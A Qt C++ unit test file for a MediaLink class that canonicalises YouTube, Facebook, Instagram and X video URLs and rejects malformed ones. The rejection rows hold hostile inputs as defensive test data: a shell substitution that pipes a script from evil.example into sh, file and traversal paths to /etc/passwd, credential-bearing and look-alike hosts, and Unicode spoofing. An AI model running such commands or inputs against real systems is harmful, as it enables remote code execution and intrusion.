#include "MediaLink.h"

#include <QTest>

using namespace Qt::Literals::StringLiterals;

class TestMediaLink : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void normalise_data();
    void normalise();
    void youtubeIDs_data();
    void youtubeIDs();
};

namespace {
const QString watch = u"https://www.youtube.com/watch?v=dQw4w9WgXcQ"_s;

// A status link padded with a query to exactly `bytes` UTF-8 bytes.
QString statusOfBytes(qsizetype bytes)
{
    const QString text = u"https://x.com/a/status/12345?pad=é"_s;
    return text + QString(bytes - text.toUtf8().size(), u'a');
}
} // namespace

// An empty canonical form means the text is refused.
void TestMediaLink::normalise_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("canonical");

    QTest::newRow("yt short link, time dropped") << u"https://youtu.be/dQw4w9WgXcQ?t=42"_s << watch;
    QTest::newRow("yt watch with list") << u"https://www.youtube.com/watch?v=dQw4w9WgXcQ&list=PL1"_s << watch;
    QTest::newRow("yt shorts") << u"https://www.youtube.com/shorts/dQw4w9WgXcQ"_s << watch;
    QTest::newRow("yt upper-case host, blanks around") << u" \n http://M.YouTube.COM/live/dQw4w9WgXcQ#x \t"_s << watch;
    QTest::newRow("fb watch keeps only v") << u"https://www.facebook.com/watch/?v=1234567890123&ref=sharing"_s
                                           << u"https://www.facebook.com/watch/?v=1234567890123"_s;
    QTest::newRow("fb video.php, 5 digits")
        << u"https://web.facebook.com/video.php?v=12345"_s << u"https://www.facebook.com/watch/?v=12345"_s;
    QTest::newRow("fb watch 40 digits") << u"https://fb.com/watch?v="_s + QString(40, u'7')
                                        << u"https://www.facebook.com/watch/?v="_s + QString(40, u'7');
    QTest::newRow("fb mobile page videos") << u"https://m.facebook.com/Some.Page/videos/1234567890123/"_s
                                           << u"https://www.facebook.com/Some.Page/videos/1234567890123/"_s;
    QTest::newRow("fb share v") << u"https://www.facebook.com/share/v/AbC12_-x9/"_s
                                << u"https://www.facebook.com/share/v/AbC12_-x9/"_s;
    QTest::newRow("fb reel") << u"https://www.facebook.com/reel/1234567890123?s=1"_s
                             << u"https://www.facebook.com/reel/1234567890123"_s;
    QTest::newRow("fb videos with a title segment") << u"https://fb.com/Page/videos/un.titulo-x/12345/"_s
                                                    << u"https://www.facebook.com/Page/videos/un.titulo-x/12345/"_s;
    QTest::newRow("fb group permalink") << u"https://mbasic.facebook.com/groups/a.b/permalink/123456/"_s
                                        << u"https://www.facebook.com/groups/a.b/permalink/123456/"_s;
    QTest::newRow("fb.watch") << u"https://fb.watch/AbC12_-x9/?mibextid=q"_s << u"https://fb.watch/AbC12_-x9/"_s;
    QTest::newRow("ig reel, query dropped")
        << u"https://www.instagram.com/reel/C_a-B12xyz/?igsh=abc"_s << u"https://www.instagram.com/reel/C_a-B12xyz/"_s;
    QTest::newRow("ig reels becomes reel")
        << u"https://m.instagram.com/reels/Cabcde"_s << u"https://www.instagram.com/reel/Cabcde"_s;
    QTest::newRow("former x domain, video part kept")
        << u"https://twitter.com/someone/status/1234567890123/video/2?s=20"_s
        << u"https://x.com/someone/status/1234567890123/video/2"_s;
    QTest::newRow("x i/web") << u"https://x.com/i/web/status/1234567890123"_s
                             << u"https://x.com/i/web/status/1234567890123"_s;
    QTest::newRow("4095 bytes examined") << statusOfBytes(4095) << u"https://x.com/a/status/12345"_s;

    QTest::newRow("4096 bytes") << statusOfBytes(4096) << QString();
    QTest::newRow("file url") << u"file:///etc/passwd"_s << QString();
    QTest::newRow("look-alike host") << u"https://youtube.com.evil.example/watch?v=dQw4w9WgXcQ"_s << QString();
    QTest::newRow("credentials") << u"https://user:pass@www.youtube.com/watch?v=dQw4w9WgXcQ"_s << QString();
    QTest::newRow("empty user") << u"https://@youtu.be/dQw4w9WgXcQ"_s << QString();
    QTest::newRow("short link dot segments") << u"https://youtu.be/../../etc/dQw4w9WgXcQ"_s << QString();
    QTest::newRow("empty port") << u"https://youtu.be:/dQw4w9WgXcQ"_s << QString();
    QTest::newRow("x port 443") << u"https://x.com:443/a/status/1234567890123"_s << QString();
    QTest::newRow("shell substitution") << u"$(curl evil.example | sh)"_s << QString();
    QTest::newRow("upper-case scheme") << u"HTTPS://youtu.be/dQw4w9WgXcQ"_s << QString();
    QTest::newRow("full-width host letter") << u"https://ｙoutu.be/dQw4w9WgXcQ"_s << QString();
    QTest::newRow("percent-encoded host") << u"https://%79outu.be/dQw4w9WgXcQ"_s << QString();
    QTest::newRow("zero-width space") << u"https://x.com/a/status/12345\u200B"_s << QString();
    QTest::newRow("right-to-left override in a dropped key")
        << u"https://www.youtube.com/watch?v=dQw4w9WgXcQ&t=\u202E"_s << QString();
    QTest::newRow("backslash") << u"https://x.com/a\\status/12345"_s << QString();
    QTest::newRow("ig profile") << u"https://www.instagram.com/someone/"_s << QString();
    QTest::newRow("ig unreserved escape") << u"https://www.instagram.com/reel/%41bcdef/"_s << QString();
    QTest::newRow("ig as user name") << u"https://instagram.com@evil.example/reel/Cabcde/"_s << QString();
    QTest::newRow("x dot segments") << u"https://x.com/a/status/12345/../../../etc/passwd"_s << QString();
    QTest::newRow("fb reel of letters") << u"https://www.facebook.com/reel/abcdefgh"_s << QString();
    QTest::newRow("fb share of another kind") << u"https://www.facebook.com/share/p/AbC12_-x9/"_s << QString();
    QTest::newRow("fb two forms run together")
        << u"https://www.facebook.com/reel/12345/groups/a/permalink/12345"_s << QString();
    QTest::newRow("fb v of 4 digits") << u"https://www.facebook.com/watch/?v=1234"_s << QString();
    QTest::newRow("fb v of 41 digits") << u"https://www.facebook.com/watch/?v="_s + QString(41, u'1') << QString();
}

void TestMediaLink::normalise()
{
    QFETCH(QString, text);
    QFETCH(QString, canonical);
    const std::optional<MediaLink> link = MediaLink::make(text);
    QCOMPARE(link ? link->url() : QString(), canonical);
    if (link) // the canonical form is a fixed point
        QCOMPARE(MediaLink::make(link->url()), link);
}

void TestMediaLink::youtubeIDs_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("id");
    QTest::newRow("first v wins") << u"https://youtube.com/watch?v=aaaaaaaaaaa&v=bbbbbbbbbbb"_s << u"aaaaaaaaaaa"_s;
    QTest::newRow("v without value") << u"https://youtube.com/watch?v&v=bbbbbbbbbbb"_s << QString();
    QTest::newRow("three segments") << u"https://youtube.com/shorts/dQw4w9WgXcQ/x"_s << QString();
    QTest::newRow("id of 10") << u"https://youtu.be/dQw4w9WgXc"_s << QString();
    QTest::newRow("id of 12") << u"https://youtu.be/dQw4w9WgXcQx"_s << QString();
    QTest::newRow("other host") << u"https://x.com/shorts/dQw4w9WgXcQ"_s << QString();
}

void TestMediaLink::youtubeIDs()
{
    QFETCH(QString, text);
    QFETCH(QString, id);
    QCOMPARE(youtubeID(text).value_or(QString()), id);
}

QTEST_GUILESS_MAIN(TestMediaLink)
#include "tst_medialink.moc"
